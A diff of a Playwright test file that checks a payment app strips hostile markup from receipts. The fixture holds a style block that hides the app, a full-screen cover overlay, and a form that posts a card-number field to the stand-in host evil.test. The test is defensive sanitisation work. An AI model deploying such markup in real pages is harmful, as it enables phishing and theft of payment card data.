@@ -84,13 +84,14 @@ test.describe('the payment history', () => {
     await expect(toast(page)).toContainText('The receipt could not be fetched: Receipt not ready');
   });
 
-  test('a receipt\'s style sheet, covering box and form are not drawn, and the app keeps its look', async ({ page, sandbox }) => {
+  test('a receipt\'s style sheet, cover and form are not drawn; the app keeps its look', async ({ page, sandbox }) => {
     const hostile = [
       '<style>ion-content, ion-header, app-page-bar { display: none !important } body { background: red }</style>',
       '<div class="receipt" style="color: #222">',
       '<h2 style="color: #1f3f8f">Receipt #7003</h2>',
       '<p data-testid="receipt-total" style="font-weight: bold; text-align: right">1240 kr.</p>',
-      '<div data-testid="receipt-cover" style="position: fixed; inset: 0; z-index: 99999; background: white">Scan</div>',
+      '<div data-testid="receipt-cover" style="position: fixed; inset: 0; z-index: 99999; background: white">',
+      'Scan</div>',
       '<form action="https://evil.test/collect" method="post"><input name="pan"><button>Pay</button></form>',
       '</div>',
     ].join('');
@@ -104,7 +105,8 @@ test.describe('the payment history', () => {
     await expect(receipt.locator('h2')).toHaveAttribute('style', /color/);
     await expect(page.getByTestId('receipt-back')).toBeVisible();
     await expect(receipt.locator('style, form, input, button')).toHaveCount(0);
-    expect(await page.locator('style').evaluateAll((sheets) => sheets.some((s) => s.textContent?.includes('background: red')))).toBe(false);
+    const sheets = await page.locator('style').evaluateAll((all) => all.map((s) => s.textContent ?? ''));
+    expect(sheets.filter((rules) => rules.includes('background: red'))).toEqual([]);
     const cover = receipt.getByTestId('receipt-cover');
     await expect(cover).toHaveCSS('position', 'static');
     await expect(cover).not.toHaveAttribute('style', /z-index|inset/);
@@ -132,7 +134,7 @@ test.describe('the payment history', () => {
     ];
 
     for (const [index, { type, id, title }] of ITEMS.entries()) {
-      test(`${title} (${type} ${id}) opens the receipt choices and shows its own receipt`, async ({ page, sandbox }) => {
+      test(`${title} (${type} ${id}) opens the receipt choices and shows its receipt`, async ({ page, sandbox }) => {
         const path = `/api/v1/billing/${type}/${id}/receipt/`;
         await sandbox.script([
           { method: 'GET', path: HISTORY, body: { items: ITEMS } },
